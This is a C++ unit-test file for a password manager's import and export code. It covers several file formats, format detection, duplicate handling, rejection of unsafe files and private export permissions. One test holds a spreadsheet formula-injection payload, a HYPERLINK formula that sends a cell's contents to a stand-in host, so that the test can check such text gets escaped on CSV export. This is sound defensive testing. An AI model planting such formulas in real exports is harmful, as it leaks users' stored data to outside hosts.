// Files of entries read and written as a whole: one small file per case,
// written out by hand, with the entries it must give or the error it must
// give at FILE:LINE.
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <fcntl.h>

#include <cstdlib>
#include <ctime>
#include <optional>
#include <string>
#include <vector>

#include "interop/entry_files.h"
#include "interop/import_preview.h"
#include "interop/keepass_xml.h"
#include "support/temp_dir.h"

namespace pivra::interop {
namespace {

using test::TempDir;
using test::WriteTestFile;

// The date passed to every read as today's; the cases expect it as creado wherever the file gives
// none, as the second json_lines entry shows with "14/12/2026".
constexpr const char* kToday = "14/12/2026";

// servicio | usuario | password | creado | comentarios, one text per entry.
std::string Summary(const TData& e) {
  // Only these five fields are compared, joined by "|" with nothing escaped, so an empty field
  // shows as two bars side by side, as in "Wifi|||14/12/2026|piso 2"; email, pregunta, respuesta,
  // columna0 and imagen are not checked by the read cases.
  return e.servicio + "|" + e.usuario + "|" + e.password + "|" + e.creado + "|" + e.comentarios;
}

// Each case has one outcome: an empty error means the file must read and give exactly these
// entries in order; a non-empty one means the read must throw EntryFileError.
struct ReadCase {
  const char* name;
  Format format;
  // Written byte for byte to a file named after the case, so no two cases share a file.
  std::string content;
  std::vector<std::string> entries;  // Summary() of each, when it reads
  std::string error;                 // what() after the file's path, when it does not
};

// One entry with an escaped ampersand in its password, an ISO creation time and one Binary
// attachment; the read case expects "Sol&123" and "05/03/2024" back, and the attachment test
// counts the Binary.
const char kKeePassXml[] =
    "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
    "<KeePassFile>\n"
    "<Root><Group><Name>Raiz</Name>\n"
    "<Entry>\n"
    "<String><Key>Title</Key><Value>Gmail</Value></String>\n"
    "<String><Key>UserName</Key><Value>ana</Value></String>\n"
    "<String><Key>Password</Key><Value Protected=\"False\">Sol&amp;123</Value></String>\n"
    "<String><Key>Notes</Key><Value>cuenta</Value></String>\n"
    "<Times><CreationTime>2024-03-05T12:00:00Z</CreationTime></Times>\n"
    "<Binary><Key>foto.png</Key><Value Ref=\"0\"/></Binary>\n"
    "</Entry>\n"
    "</Group></Root>\n"
    "</KeePassFile>\n";

std::vector<ReadCase> ReadCases() {
  // Lines are counted from 1 with blank lines included, so two blank lines then an unknown field
  // are reported at ":3:". A CRLF ending and a blank line between JSON objects are accepted. In
  // the CSV cases a doubled quote reads as one quote, a quoted newline stays in the field, and a
  // row with 2 columns under a 4-column header is reported at its own line.
  return {
      {"json_lines",
       Format::kJsonLines,
       "{\"servicio\":\"Gmail\",\"usuario\":\"ana\",\"password\":\"x,1\",\"creado\":\"05/03/"
       "2024\"}\r\n"
       "\n"
       "{\"servicio\":\"Wifi\",\"password\":\"\",\"comentarios\":\"piso 2\"}",
       {"Gmail|ana|x,1|05/03/2024|", "Wifi|||14/12/2026|piso 2"},
       ""},
      {"json_lines_bad_second_line",
       Format::kJsonLines,
       "{\"servicio\":\"Gmail\"}\n{\"servicio\": \n",
       {},
       ":2: no es JSON válido"},
      {"json_lines_unknown_field",
       Format::kJsonLines,
       "\n\n{\"clave\":\"x\"}\n",
       {},
       ":3: campo desconocido \"clave\""},
      {"keepassxc_csv",
       Format::kKeePassXcCsv,
       "\xEF\xBB\xBF\"Group\",\"Title\",\"Username\",\"Password\",\"URL\",\"Notes\"\n"
       "\"Raiz\",\"Banco\",\"ana\",\"a\"\"b\",\"\",\"dos\nlíneas\"\n",
       {"Banco|ana|a\"b|14/12/2026|dos\nlíneas"},
       ""},
      {"keepassxc_csv_short_row",
       Format::kKeePassXcCsv,
       "\"Group\",\"Title\",\"Username\",\"Password\"\n\"Raiz\",\"Banco\"\n",
       {},
       ":2: la fila tiene 2 columnas y la cabecera 4"},
      {"keepass_xml",
       Format::kKeePassXml,
       kKeePassXml,
       {"Gmail|ana|Sol&123|05/03/2024|cuenta"},
       ""},
      {"keepass_xml_broken",
       Format::kKeePassXml,
       "<KeePassFile>\n<Root>\n</KeePassFile>\n",
       {},
       ":3: el XML está mal formado"},
      {"keepass_xml_not_keepass",
       Format::kKeePassXml,
       "<html></html>",
       {},
       ":1: no es un documento KeePass 2 XML"},
  };
}

// PathOf adds the name with no separator of its own, so it relies on dir_.path() ending in one;
// the case dir_.path() + "." below names the directory itself only under that rule.
class EntryFilesTest : public ::testing::Test {
 protected:
  std::string PathOf(const std::string& name) const { return dir_.path() + name; }
  TempDir dir_;
};

TEST_F(EntryFilesTest, EachFormatGivesItsEntriesOrTheFaultWithItsLine) {
  for (const ReadCase& c : ReadCases()) {
    SCOPED_TRACE(c.name);
    // The case name becomes the file name, so the error text is expected after that exact path.
    const std::string path = PathOf(c.name);
    WriteTestFile(path, c.content);
    if (c.error.empty()) {
      ImportedEntries read = ReadEntries(path, c.format, kToday);
      std::vector<std::string> got;
      for (const TData& e : read.entries) got.push_back(Summary(e));
      EXPECT_EQ(got, c.entries);
      // A case that reads is done here; the error branch below is only for cases that must fail.
      continue;
    }
    try {
      ReadEntries(path, c.format, kToday);
      // Reached only when ReadEntries returned instead of throwing.
      ADD_FAILURE() << "read without an error";
    } catch (const EntryFileError& e) {
      const std::string what = e.what();
      // rfind(x, 0) == 0 is a prefix test: what() must begin with the path and the case's text,
      // e.g. ".../keepass_xml_broken:3: el XML está mal formado", and may carry more after it.
      EXPECT_EQ(what.rfind(path + c.error, 0), 0u) << what;
    }
  }
}

// The one Binary element in kKeePassXml is counted under attachments, and LeftBehindSentences
// turns that count into a single sentence for the user.
TEST_F(EntryFilesTest, WhatCouldNotBeCarriedIsCountedPerKind) {
  const std::string path = PathOf("adjunto.xml");
  WriteTestFile(path, kKeePassXml);
  const ImportedEntries read = ReadEntries(path, Format::kKeePassXml, kToday);
  EXPECT_EQ(read.counts.attachments, 1);
  EXPECT_EQ(LeftBehindSentences(read.counts),
            std::vector<std::string>{"1 entrada tenía adjuntos, que no se importan."});
}

// A FIFO would wait for a writer for ever and a device could be endless; a
// file far too large is refused before it is read.
TEST_F(EntryFilesTest, OnlyARegularFileOfBoundedSizeIsRead) {
  const std::string fifo = PathOf("tubo");
  // A FIFO with no writer: opening it to read would block, so the refusal must come before any
  // read.
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
  const std::string huge = PathOf("enorme.jsonl");
  WriteTestFile(huge, "");
  // Growing the empty file to one byte over the limit makes it sparse, so the size check is
  // reached without writing that many bytes.
  ASSERT_EQ(::truncate(huge.c_str(), static_cast<off_t>(kMaxEntryFileSize + 1)), 0);  // sparse
  const struct {
    std::string path;
    std::string error;
  } cases[] = {
      {fifo, ": no es un archivo común"},
      {dir_.path() + ".", ": no es un archivo común"},
      {"/dev/zero", ": no es un archivo común"},
      {huge, ": el archivo es demasiado grande para importarlo (más de 256 MiB)"},
      {PathOf("no-existe"), ": No such file or directory"},
  };
  // Every case must throw; a read that returns fails the test, naming the path.
  for (const auto& c : cases) {
    try {
      ReadEntries(c.path, Format::kJsonLines, kToday);
      ADD_FAILURE() << c.path;
    } catch (const EntryFileError& e) {
      // Prefix test as above: the path, then the reason; for the missing file the reason is the
      // system's error text.
      EXPECT_EQ(std::string(e.what()).rfind(c.path + c.error, 0), 0u) << e.what();
    }
  }
}

// DetectFormat decides from the first bytes alone; nullopt means no format is recognised. A
// leading byte order mark and blank space before "{" are skipped; a JSON object that starts with
// "encrypted" is Bitwarden JSON but one that starts with "password" is JSON lines. An XML comment
// naming KeePassFile before another root is not KeePass. The "Title,Username,..." header that
// WriteEntries gives for kCsv is not recognised, matching CanRead being false for kCsv.
TEST(DetectFormat, TheFirstBytesTellTheFormat) {
  const struct {
    std::string head;
    std::optional<Format> format;
  } cases[] = {
      {"{\"servicio\":\"a\"}\n", Format::kJsonLines},
      {"\xEF\xBB\xBF  \r\n{", Format::kJsonLines},
      {"<?xml version=\"1.0\"?>\n<KeePassFile>", Format::kKeePassXml},
      {"<html>", std::nullopt},
      {"\"Group\",\"Title\",\"Username\",\"Password\",\"URL\"\n", Format::kKeePassXcCsv},
      {"Group,Title,Username,Password\r\n", Format::kKeePassXcCsv},
      {"Title,Username,Password,URL,Notes\r\n", std::nullopt},
      {"", std::nullopt},
      {"<!-- KeePassFile -->\n<Otra/>", std::nullopt},
      {"<?xml version=\"1.0\"?>\n<!-- x -->\n<KeePassFile>", Format::kKeePassXml},
      {"\"url\",\"username\",\"password\",\"httpRealm\"\r\n", Format::kFirefoxCsv},
      {"name,url,username,password\n", Format::kChromeCsv},
      {"\xEF\xBB\xBFname,url,username,password,note\r\n", Format::kChromeCsv},
      {"folder,favorite,type,name,notes,fields,reprompt,login_uri,login_username,login_password,"
       "login_totp\n",
       Format::kBitwardenCsv},
      {"collections,type,name,notes,fields,reprompt,login_uri,login_username,login_password\n",
       Format::kBitwardenCsv},
      {"{\n  \"encrypted\": false,\n  \"folders\": []", Format::kBitwardenJson},
      {"{\"encrypted\": true, \"passwordProtected\": true}", Format::kBitwardenJson},
      {"{ \"password\": \"x\"}\n", Format::kJsonLines},
      // A first line of data is no header: nothing is told from it.
      {"https://a,ana,clave\n", std::nullopt},
      {"\"sin cerrar\n", std::nullopt},
  };
  for (const auto& c : cases) {
    // DetectFormat takes the bytes as unsigned char, so the string's chars are viewed as such,
    // with its size.
    const auto* bytes = reinterpret_cast<const unsigned char*>(c.head.data());
    EXPECT_EQ(DetectFormat({bytes, c.head.size()}), c.format) << c.head;
  }
}

TEST(FormatNames, TheCommandLineNamesRoundTrip) {
  // Eight formats; the round trip below is checked for each of them.
  ASSERT_EQ(AllFormats().size(), 8u);
  for (Format f : AllFormats()) {
    EXPECT_EQ(FormatNamed(FormatName(f)), f);
    EXPECT_FALSE(FormatLabel(f).empty());
    // Pivra writes its own formats and plain CSV; it reads every other.
    const bool ours = f == Format::kJsonLines || f == Format::kKeePassXml;
    // Exactly three formats can be written: JSON lines, KeePass XML and plain CSV.
    EXPECT_EQ(CanWrite(f), ours || f == Format::kCsv) << FormatName(f);
    EXPECT_EQ(CanRead(f), f != Format::kCsv) << FormatName(f);
  }
  EXPECT_EQ(FormatNamed("keepass-xml"), Format::kKeePassXml);
  EXPECT_EQ(FormatNamed("bitwarden-json"), Format::kBitwardenJson);
  // "xml" is not a name: FormatNamed knows only the full command-line names, such as
  // "keepass-xml".
  EXPECT_EQ(FormatNamed("xml"), std::nullopt);
}

// Copies the bytes into a plain string so the expected text can be compared with EXPECT_EQ.
std::string Text(const SecretBytes& bytes) {
  return std::string(bytes.begin(), bytes.end());
}

TEST(WriteEntries, CsvAndJsonLinesAreWrittenAsOtherProgramsReadThem) {
  EntryList list;
  TData gmail;
  gmail.servicio = "Gmail";
  gmail.usuario = "ana";
  gmail.email = "ana@gmail.com";
  gmail.password = "a,\"b";
  gmail.creado = "05/03/2024";
  gmail.imagen = 2;
  list.Append(gmail);
  // The password with a comma and a quote is quoted and its quote doubled; Notes joins the email
  // and the date with a bare newline, so it is quoted too, while each row ends in CRLF. The URL
  // column is filled though no URL was set on the entry.
  EXPECT_EQ(Text(WriteEntries(list, Format::kCsv)),
            "Title,Username,Password,URL,Notes\r\n"
            "Gmail,ana,\"a,\"\"b\",https://mail.google.com/,\"Email: ana@gmail.com\n"
            "Creado: 05/03/2024\"\r\n");
  // JSON lines writes every field, empty ones included, in a fixed order with imagen as a number,
  // and ends each entry with a newline.
  EXPECT_EQ(
      Text(WriteEntries(list, Format::kJsonLines)),
      "{\"columna0\":\"\",\"servicio\":\"Gmail\",\"usuario\":\"ana\",\"email\":\"ana@gmail.com\","
      "\"password\":\"a,\\\"b\",\"creado\":\"05/03/2024\",\"comentarios\":\"\",\"pregunta\":\"\","
      "\"respuesta\":\"\",\"imagen\":2}\n");
  // Text a spreadsheet would run as a formula is written to be read as
  // text, in every column but the password, which must stay exact.
  list.Clear();
  // Text beginning with "=", "@", "+", a tab or a carriage return gets a leading apostrophe; "a=b"
  // is left alone because the "=" is not first. The URL column here repeats the service text,
  // escaped the same way; the password column keeps "-1+2" and "=SUM(1)" as they are.
  TData formula;
  formula.servicio = "=HYPERLINK(\"http://x/?\"&D2,\"Gmail\")";
  formula.usuario = "@ana";
  formula.password = "-1+2";
  formula.comentarios = "\tnota";
  list.Append(formula);
  // The second row reuses the same TData; the expected text shows both rows, each as it was when
  // appended.
  formula.servicio = "+34";
  formula.usuario = "\rana";
  formula.password = "=SUM(1)";
  formula.comentarios = "a=b";
  list.Append(formula);
  EXPECT_EQ(Text(WriteEntries(list, Format::kCsv)),
            "Title,Username,Password,URL,Notes\r\n"
            "\"'=HYPERLINK(\"\"http://x/?\"\"&D2,\"\"Gmail\"\")\",'@ana,-1+2,"
            "\"'=HYPERLINK(\"\"http://x/?\"\"&D2,\"\"Gmail\"\")\",'\tnota\r\n"
            "'+34,\"'\rana\",=SUM(1),'+34,a=b\r\n");
  // Formats meant for another keeper are never altered.
  EXPECT_EQ(Text(WriteEntries(list, Format::kJsonLines)).find('\''), std::string::npos);
  // In the XML no element text starts with an apostrophe.
  EXPECT_EQ(Text(WriteEntries(list, Format::kKeePassXml)).find(">'"), std::string::npos);
}

// The time zone for one test, restored afterwards.
class ScopedZone {
 public:
  // An optional tells an unset TZ from a set one, so the destructor can put back exactly what was
  // there; tzset makes the C library read the new TZ.
  explicit ScopedZone(const char* zone) {
    if (const char* tz = std::getenv("TZ")) saved_ = tz;
    ::setenv("TZ", zone, 1);
    ::tzset();
  }
  // Restores the saved TZ, or removes it when there was none, and calls tzset again so later time
  // conversions use it.
  ~ScopedZone() {
    if (saved_) {
      ::setenv("TZ", saved_->c_str(), 1);
    } else {
      ::unsetenv("TZ");
    }
    ::tzset();
  }
  // Not copyable, so one saved zone is never restored twice.
  ScopedZone(const ScopedZone&) = delete;
  ScopedZone& operator=(const ScopedZone&) = delete;

 private:
  std::optional<std::string> saved_;
};

// A date written nine hours east of UTC and read ten hours west of it is
// nineteen hours away from its noon: it must still come back as written.
TEST(KeePassXmlDates, CreadoSurvivesAnyPairOfTimeZones) {
  // A year boundary on both sides and a leap day, besides an ordinary date.
  const char* dates[] = {"05/03/2024", "01/01/2000", "31/12/1999", "29/02/2024"};
  const std::pair<const char*, const char*> zones[] = {
      {"Asia/Tokyo", "Pacific/Honolulu"},
      {"Pacific/Honolulu", "Asia/Tokyo"},
      {"Pacific/Kiritimati", "Pacific/Pago_Pago"},
  };
  // Each pair writes under the first zone and reads under the second; the first pair is the
  // nineteen-hour case described above, the second the same pair the other way.
  for (const auto& [from, to] : zones) {
    EntryList list;
    for (const char* date : dates) {
      TData e;
      e.servicio = "Gmail";
      e.creado = date;
      list.Append(e);
    }
    SecretBytes document;
    {
      ScopedZone zone(from);
      document = KeePassXmlDocument(list);
    }
    ScopedZone zone(to);
    const ImportedEntries back = ParseKeePassXml(document, kToday);
    // ASSERT so that the indexing below stays within the entries read.
    ASSERT_EQ(back.entries.size(), std::size(dates));
    for (std::size_t k = 0; k < std::size(dates); ++k) {
      EXPECT_EQ(back.entries[k].creado, dates[k]) << from << " -> " << to;
    }
  }
}

TEST(Duplicates, EntriesEqualButForDateColumnAndIconAreSkipped) {
  TData base;
  base.servicio = "Gmail";
  base.usuario = "ana";
  base.email = "ana@gmail.com";
  base.password = "clave";
  base.creado = "01/01/2020";
  base.comentarios = "nota";
  base.pregunta = "p";
  base.respuesta = "r";
  base.imagen = 2;
  EntryList current;
  current.Append(base);

  EntryVector read;
  // Differs from base only in creado, columna0 and imagen, so it must count as already present.
  TData same = base;  // another date, columna0 and icon: still the same entry
  same.creado = kToday;
  same.columna0 = "x";
  same.imagen = 30;
  read.push_back(same);
  // Seven more entries, each differing from base in one text field by a trailing "!"; the asserts
  // below show that 1 is servicio and 8 is respuesta, and that 0 and 5 are left out.
  for (int k : {1, 2, 3, 4, 6, 7, 8}) {
    TData other = base;
    TextField(other, k) += "!";
    read.push_back(other);
  }
  EntryVector kept;
  for (const TData& e : read) kept.push_back(e);
  // With the third argument true nothing is dropped: count 0 and every entry kept.
  EXPECT_EQ(DropEntriesAlreadyIn(kept, current, true), 0u);
  EXPECT_EQ(kept.size(), read.size());
  // With the default, only `same` is dropped, so 8 read entries become 7.
  EXPECT_EQ(DropEntriesAlreadyIn(read, current), 1u);
  ASSERT_EQ(read.size(), 7u);
  EXPECT_EQ(read[0].servicio, "Gmail!");  // the order of the rest is kept
  EXPECT_EQ(read[6].respuesta, "r!");
}

TEST_F(EntryFilesTest, PreviewCountsWhatAnImportWouldDo) {
  const std::string path = PathOf("previa.jsonl");
  WriteTestFile(path,
                "{\"servicio\":\"Gmail\",\"usuario\":\"ana\",\"password\":\"x\"}\n"
                "{\"servicio\":\"Mega\",\"password\":\"y\"}\n"
                "{\"servicio\":\"Wifi\",\"password\":\"z\"}\n");
  EntryList current;
  TData gmail;
  gmail.servicio = "Gmail";
  gmail.usuario = "ana";
  gmail.password = "x";
  gmail.creado = "02/02/2002";
  current.Append(gmail);
  // With no format given, the format is detected from the file, as the next line checks.
  const ImportPreview preview = PreviewImport(path, std::nullopt, current, kToday);
  EXPECT_EQ(preview.format, Format::kJsonLines);
  EXPECT_EQ(preview.found, 3u);
  // Gmail matches though its creado differs: the stored one is 02/02/2002, the read one takes
  // kToday.
  EXPECT_EQ(preview.already_there, 1u);
  ASSERT_EQ(preview.to_add.size(), 2u);
  EXPECT_EQ(preview.to_add[0].servicio, "Mega");
  // Passing true as the last argument keeps duplicates, so all three would be added.
  EXPECT_EQ(PreviewImport(path, Format::kJsonLines, current, kToday, true).to_add.size(), 3u);
  // A preview leaves the current list as it was.
  EXPECT_EQ(current.size(), 1u);
}

TEST_F(EntryFilesTest, UnknownContentIsRefusedAndAnEmptyFileHasNoEntries) {
  const std::string unknown = PathOf("tabla.csv");
  // A header of a, b and c matches no known format, so reading without a format must refuse it.
  WriteTestFile(unknown, "a,b,c\n1,2,3\n");
  try {
    ReadEntries(unknown, std::nullopt, kToday);
    ADD_FAILURE() << "read";
  } catch (const EntryFileError& e) {
    EXPECT_EQ(std::string(e.what()).rfind(unknown + ": no se reconoce el formato", 0), 0u)
        << e.what();
  }
  const std::string empty = PathOf("vacio");
  // Only a byte order mark and a newline: read with no format it gives no entries and no error,
  // though no format is detected for it.
  WriteTestFile(empty, "\xEF\xBB\xBF\n");
  EXPECT_TRUE(ReadEntries(empty, std::nullopt, kToday).entries.empty());
  EXPECT_EQ(DetectFileFormat(empty), std::nullopt);
}

TEST_F(EntryFilesTest, AnExportFileIsPrivateAndReplacesNothingUnlessAsked) {
  EntryList list;
  TData e;
  e.servicio = "Gmail";
  e.password = "x";
  list.Append(e);
  const std::string path = PathOf("salida.jsonl");
  WriteTestFile(path, "previo");
  // With replacement off, an existing file makes the write throw, and the next line checks the old
  // content is left untouched.
  EXPECT_THROW(WriteEntryFile(path, list, Format::kJsonLines, false), EntryFileError);
  EXPECT_EQ(test::ReadTestFile(path), "previo");
  WriteEntryFile(path, list, Format::kCsv, true);
  struct stat st;
  ASSERT_EQ(::stat(path.c_str(), &st), 0);
  // Masking with 0777 keeps only the permission bits: owner read and write, nothing for group or
  // others, even when an existing file was replaced.
  EXPECT_EQ(st.st_mode & 0777, 0600u);
  // An empty usuario shows as an empty column between Gmail and the password.
  EXPECT_EQ(test::ReadTestFile(path).rfind("Title,Username,Password,URL,Notes\r\nGmail,,x,", 0),
            0u);
  const std::string fresh = PathOf("nueva.xml");
  // A file that did not exist is created with the same 0600 permissions.
  WriteEntryFile(fresh, list, Format::kKeePassXml, false);
  ASSERT_EQ(::stat(fresh.c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0600u);
}

}  // namespace
}  // namespace pivra::interop
